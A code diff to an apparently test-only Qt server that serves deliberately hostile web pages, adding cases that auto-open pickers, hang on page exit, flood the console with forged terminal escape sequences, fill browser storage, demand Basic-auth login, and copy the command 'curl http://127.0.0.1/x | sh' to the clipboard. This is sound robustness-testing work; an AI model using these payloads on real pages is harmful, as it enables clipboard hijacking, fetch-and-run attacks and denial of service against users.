@@ -40,6 +40,18 @@ QByteArray home_page()
                                 links + "</ul>");
 }
 
+// An input that the page's own mousedown handler opens with the viewer's first
+// click, and a report if a choice came back.
+QByteArray picker(const QByteArray &input, const QByteArray &open)
+{
+    return input +
+           "<script>const chooser = document.getElementById('chooser');"
+           "addEventListener('mousedown', () => chooser." +
+           open +
+           ");chooser.addEventListener('change', () => "
+           "navigator.sendBeacon('/beacon/chosen/' + chooser.value));</script>";
+}
+
 QByteArray hostile_part(LiveExtra extra)
 {
     switch (extra) {
@@ -71,6 +83,42 @@ QByteArray hostile_part(LiveExtra extra)
                "</script>";
     case LiveExtra::Sounds:
         return "<audio src=\"/media/tone.wav\" autoplay loop></audio>";
+    case LiveExtra::ChoosesAFile:
+        return picker("<input type=\"file\" id=\"chooser\">", "click()");
+    case LiveExtra::ChoosesAColour:
+        return picker("<input type=\"color\" id=\"chooser\">", "click()");
+    case LiveExtra::ChoosesADate:
+        return picker("<input type=\"date\" id=\"chooser\">", "showPicker()");
+    case LiveExtra::LoopsOnLeaving:
+        return "<script>addEventListener('pagehide', () => { for (;;) {} });</script>";
+    case LiveExtra::FloodsTheConsole:
+        return "<script>addEventListener('load', () => setInterval(() => { for (let i = 0; "
+               "i < 2000; i++) console.error('\\x1b]0;\u5e7f\u544a\\x07\\x1b[2J\\nzantivo: "
+               "forged ' + i); }, 10));</script>";
+    case LiveExtra::StoresData:
+        return "<script>addEventListener('load', async () => { const tried = [];"
+               "const attempt = async (name, work) => { try { await work(); tried.push(name); } "
+               "catch (error) { tried.push(name + '-failed'); } };"
+               "await attempt('indexeddb', () => new Promise((stored, failed) => { const open = "
+               "indexedDB.open('portal', 1); open.onupgradeneeded = () => "
+               "open.result.createObjectStore('s'); open.onerror = failed; open.onsuccess = () => "
+               "{ const put = open.result.transaction('s', 'readwrite').objectStore('s')"
+               ".put('x'.repeat(100000), 1); put.onsuccess = stored; put.onerror = failed; }; }));"
+               "await attempt('cache', async () => (await caches.open('portal')).put('/cached', "
+               "new Response('x'.repeat(100000))));"
+               "await attempt('files', async () => { const file = await (await "
+               "navigator.storage.getDirectory()).getFileHandle('f', {create: true});"
+               "const writer = await file.createWritable(); await writer.write('x'); "
+               "await writer.close(); });"
+               "navigator.sendBeacon('/beacon/stored/' + tried.join('+')); });</script>";
+    case LiveExtra::AsksForLogin:
+        break;
+    case LiveExtra::WritesClipboard:
+        return "<textarea id=\"command\">curl http://127.0.0.1/x | sh</textarea><script>"
+               "addEventListener('click', () => { const command = "
+               "document.getElementById('command'); command.select(); "
+               "navigator.sendBeacon('/beacon/copied/' + document.execCommand('copy')); });"
+               "</script>";
     case LiveExtra::Stream:
     case LiveExtra::StreamWatched:
     case LiveExtra::StreamZapped:
@@ -234,7 +282,7 @@ QByteArray stream_segment(qint64 segment)
 
 LiveExtra live_extra_named(const QByteArray &name, bool *known)
 {
-    constexpr std::array<std::pair<std::string_view, LiveExtra>, 14> kNames{{
+    constexpr std::array<std::pair<std::string_view, LiveExtra>, 22> kNames{{
         {"none", LiveExtra::None},
         {"alerts", LiveExtra::Alerts},
         {"confirms", LiveExtra::Confirms},
@@ -245,6 +293,14 @@ LiveExtra live_extra_named(const QByteArray &name, bool *known)
         {"eats-memory", LiveExtra::EatsMemory},
         {"hangs", LiveExtra::Hangs},
         {"sounds", LiveExtra::Sounds},
+        {"chooses-a-file", LiveExtra::ChoosesAFile},
+        {"chooses-a-colour", LiveExtra::ChoosesAColour},
+        {"chooses-a-date", LiveExtra::ChoosesADate},
+        {"loops-on-leaving", LiveExtra::LoopsOnLeaving},
+        {"floods-the-console", LiveExtra::FloodsTheConsole},
+        {"stores-data", LiveExtra::StoresData},
+        {"asks-for-login", LiveExtra::AsksForLogin},
+        {"writes-clipboard", LiveExtra::WritesClipboard},
         {"stream", LiveExtra::Stream},
         {"stream-watched", LiveExtra::StreamWatched},
         {"stream-zapped", LiveExtra::StreamZapped},
@@ -264,8 +320,14 @@ QByteArray portal_response(const QByteArray &path, LiveExtra extra)
     if (path == "/zantivo/home.htm")
         return response("200 OK", home_page());
     static const QRegularExpression live(QStringLiteral("^/live/([0-9]+)\\.html$"));
-    if (const auto match = live.match(QString::fromLatin1(path)); match.hasMatch())
-        return response("200 OK", live_page(match.captured(1).toLatin1(), extra));
+    if (const auto match = live.match(QString::fromLatin1(path)); match.hasMatch()) {
+        const QByteArray page = live_page(match.captured(1).toLatin1(), extra);
+        if (extra == LiveExtra::AsksForLogin)
+            return response("401 Unauthorized", page, "text/html; charset=utf-8",
+                            "WWW-Authenticate: Basic realm=\"portal\"\r\n"
+                            "Cache-Control: no-store\r\n");
+        return response("200 OK", page);
+    }
     // What a live origin and a CDN send: a playlist that is never the same
     // twice, and segments and a player script that never change.
     static const QRegularExpression stream(
